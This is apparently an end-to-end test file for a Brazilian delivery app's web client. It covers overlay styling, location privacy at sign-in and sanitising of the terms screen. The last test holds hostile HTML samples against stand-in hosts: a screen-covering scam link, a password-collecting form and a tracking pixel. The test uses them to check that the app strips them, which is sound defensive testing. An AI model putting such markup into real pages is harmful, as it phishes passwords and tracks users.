import type { BrowserContext, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';

import { AcceptTermsScreen } from './pages/accept-terms.page';
import { AppShell } from './pages/app-shell';
import { seedGuest } from './pages/frame';
import { CityChoiceScreen } from './pages/home-cidades';
import { HomeScreen } from './pages/home';
import { LoginScreen } from './pages/login';
import { seedSignedInClient, signInThroughApi } from './pages/stored-session';
import { TabBar } from './pages/tab-bar';
import { type Layout, LAYOUTS, screenshot } from './support/browser';
import { useScreens } from './support/screens';

const MARIA = { email: 'maria@example.com', password: 'senha123' };

/**
 * Opens an overlay of the screen kit, the element the app's controllers create with the app's
 * settings, and waits until its entrance has played out.
 */
async function presentOverlay(page: Page, kind: 'loading' | 'alert' | 'modal' | 'popover'): Promise<void> {
  await page.evaluate(async (which) => {
    const element = document.createElement(`ion-${which}`) as HTMLElement & Record<string, unknown> & { present(): Promise<void> };
    if (which === 'alert') Object.assign(element, { header: 'Ops!', message: 'Teste', buttons: ['OK'] });
    if (which === 'modal' || which === 'popover') element.appendChild(Object.assign(document.createElement('div'), { textContent: 'Teste' }));
    document.querySelector('ion-app')!.appendChild(element);
    await element.present();
  }, kind);
  await page.waitForTimeout(0);
  await page.waitForFunction((which) => {
    const host = document.querySelector(`ion-${which}:not(.overlay-hidden)`);
    const backdrop = host?.shadowRoot?.querySelector('ion-backdrop') ?? host?.querySelector('ion-backdrop');
    return !!backdrop && backdrop.getAnimations({ subtree: false }).every((a) => a.playState === 'finished');
  }, kind);
}

async function backdropOpacity(page: Page, kind: string): Promise<number> {
  return page.evaluate((which) => {
    const host = document.querySelector(`ion-${which}:not(.overlay-hidden)`)!;
    const backdrop = (host.shadowRoot?.querySelector('ion-backdrop') ?? host.querySelector('ion-backdrop'))!;
    return Number(getComputedStyle(backdrop).opacity);
  }, kind);
}

describe.each(LAYOUTS)('the global look and outside input in the %s layout', (layout: Layout) => {
  const screens = useScreens(layout);
  let context: BrowserContext;
  let page: Page;
  let errors: string[];
  let warnings: string[];
  let shell: AppShell;

  async function start() {
    ({ context, page, errors } = await screens.start());
    warnings = [];
    page.on('console', (msg) => {
      if (msg.type() === 'warning') warnings.push(msg.text());
    });
    shell = new AppShell(page);
  }

  it('a walk through the city, the age, the home, the sign-in, the catalogue and the combos logs no warnings', async () => {
    await start();
    const city = new CityChoiceScreen(page);
    await city.open();
    await city.choose('Campinas - SP');
    await city.next();
    const home = new HomeScreen(page);
    await home.ageGate().waitFor();
    await home.answerAge('Sim');
    await home.waitForRows();
    // A guest's delivery-address button leads to the sign-in.
    await shell.screen('app-home-consumidor').locator('app-home-header-new button.pin').click();
    await new LoginScreen(page).signInWithEmail(MARIA.email, MARIA.password);
    await page.waitForURL('**/tabs/home-consumidor');
    await home.waitForRows();
    const bar = new TabBar(page);
    await page.locator('ion-modal').waitFor({ state: 'detached' }).catch(() => undefined);
    await shell.historyStep('tabs/home-consumidor');
    await bar.tap('Produtos');
    await page.locator(layout === 'desktop' ? 'app-catalog-list .card, app-catalog-list ion-card' : 'app-product-list app-category-products').first().waitFor();
    await bar.tap('Combos');
    await page.locator('app-catalog-combo ion-card.combo').first().waitFor();
    expect(warnings).toEqual([]);
    expect(errors).toEqual([]);
  });

  it('draws the loading indicator as a 64 px light disc with a 3 px primary crescent, and every backdrop at 0.35', async () => {
    await start();
    await seedGuest(page);
    await shell.open('/tabs/home-consumidor');
    await new HomeScreen(page).waitForRows();
    // The start's indicators are all gone from the page, also one never shown (a quick guard).
    await expect.poll(() => page.locator('ion-loading').count()).toBe(0);

    await presentOverlay(page, 'loading');
    const indicator = await page.evaluate(() => {
      const wrapper = document.querySelector('ion-loading:not(.overlay-hidden) .loading-wrapper')!;
      const spinner = document.querySelector('ion-loading:not(.overlay-hidden) ion-spinner')!;
      const svg = spinner.shadowRoot!.querySelector('svg')!;
      const circle = spinner.shadowRoot!.querySelector('circle')!;
      const box = wrapper.getBoundingClientRect();
      const style = getComputedStyle(wrapper);
      const units = svg.viewBox.baseVal.width;
      return {
        width: box.width,
        height: box.height,
        round: style.borderRadius,
        background: style.backgroundColor,
        shadow: style.boxShadow,
        spinner: spinner.classList.contains('spinner-crescent') ? 'crescent' : spinner.className,
        // The drawn stroke: its width in canvas units at the spinner's size (the svg itself turns).
        stroke: (parseFloat(getComputedStyle(circle).strokeWidth) * (spinner as HTMLElement).offsetWidth) / units,
        colour: getComputedStyle(circle).stroke,
      };
    });
    expect(indicator).toEqual({
      width: 64,
      height: 64,
      round: '50%',
      background: 'rgb(246, 246, 246)',
      shadow: 'none',
      spinner: 'crescent',
      stroke: 3,
      colour: 'rgb(229, 14, 70)',
    });
    expect(await backdropOpacity(page, 'loading')).toBeCloseTo(0.35, 5);
    await screenshot(page, `look-loading-${layout}`);
    await page.evaluate(() => (document.querySelector('ion-loading:not(.overlay-hidden)') as any).dismiss());

    for (const kind of ['alert', 'modal', 'popover'] as const) {
      await presentOverlay(page, kind);
      expect(await backdropOpacity(page, kind), kind).toBeCloseTo(0.35, 5);
      await page.evaluate(async (which) => {
        const host = document.querySelector(`ion-${which}:not(.overlay-hidden)`) as any;
        await host.dismiss();
        // An element placed by hand stays after it closes; the controllers' own ones remove themselves.
        host.remove();
      }, kind);
    }

    const search = await page.evaluate(() => {
      const input = document.querySelector('app-home-consumidor ion-searchbar input')!;
      const style = getComputedStyle(input);
      return { height: input.getBoundingClientRect().height / parseFloat(style.fontSize), colour: style.color };
    });
    expect(search).toEqual({ height: 3, colour: 'rgb(127, 132, 144)' });
    expect(errors).toEqual([]);
  });

  it('a sign-in in a browser never asks for the location and sends no coordinates', async () => {
    await start();
    await context.addInitScript(() => {
      (window as any).__positionAsks = 0;
      const ask = () => void (window as any).__positionAsks++;
      navigator.geolocation.getCurrentPosition = ask as any;
      navigator.geolocation.watchPosition = ((...args: unknown[]) => (ask(), 0)) as any;
      const query = navigator.permissions.query.bind(navigator.permissions);
      navigator.permissions.query = ((descriptor: PermissionDescriptor) => {
        if (descriptor.name === 'geolocation') ask();
        return query(descriptor);
      }) as any;
    });
    await seedGuest(page);
    const login = new LoginScreen(page);
    await login.open();
    const signIn = page.waitForRequest((request) => request.url().endsWith('/api/client-signin'));
    await login.signInWithEmail(MARIA.email, MARIA.password);
    const body = (await signIn).postDataJSON();
    expect(body).not.toHaveProperty('latitude');
    expect(body).not.toHaveProperty('longitude');
    await page.waitForURL('**/tabs/home-consumidor');
    expect(await page.evaluate(() => (window as any).__positionAsks)).toBe(0);
    expect(errors).toEqual([]);
  });

  it('shows the terms with three hostile payloads as their text alone', async () => {
    await start();
    await seedSignedInClient(page, await signInThroughApi(page.request, MARIA.email));
    const hostile =
      '<h2>Termos de uso</h2><p>Leia com atenção.</p>' +
      '<a href="https://golpe.example/premio" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Você ganhou um prêmio</a>' +
      '<form action="https://golpe.example/coleta" method="post"><p>Confirme sua senha</p><input type="password" name="senha"><button type="submit">Confirmar</button></form>' +
      '<p>Fim<img src="http://rastreio.example/pixel.gif?cliente=12345678909" width="1" height="1"></p>';
    const tracked: string[] = [];
    page.on('request', (request) => {
      if (request.url().includes('rastreio.example') || request.url().includes('golpe.example')) tracked.push(request.url());
    });
    await page.route('**/obtem-html-termo', (route) => route.fulfill({ json: { status: true, data: { html: hostile } } }));
    await shell.open('/accept-terms');
    const screen = new AcceptTermsScreen(page);
    const terms = screen.terms();
    await terms.locator('h2').waitFor();
    expect((await terms.innerText()).replace(/\s+/g, ' ').trim()).toBe(
      'Termos de uso Leia com atenção. Você ganhou um prêmio Confirme sua senha Confirmar Fim',
    );
    expect(await terms.locator('form, input, button, style, [style], img').count()).toBe(0);
    // The link is an ordinary line of text, not a cover over the screen.
    const link = (await terms.locator('a').boundingBox())!;
    expect(link.height).toBeLessThan(60);
    expect(await screen.acceptButton().isVisible()).toBe(true);
    expect(tracked).toEqual([]);
    await screenshot(page, `look-hostile-terms-${layout}`);
    expect(errors).toEqual([]);
  });
});
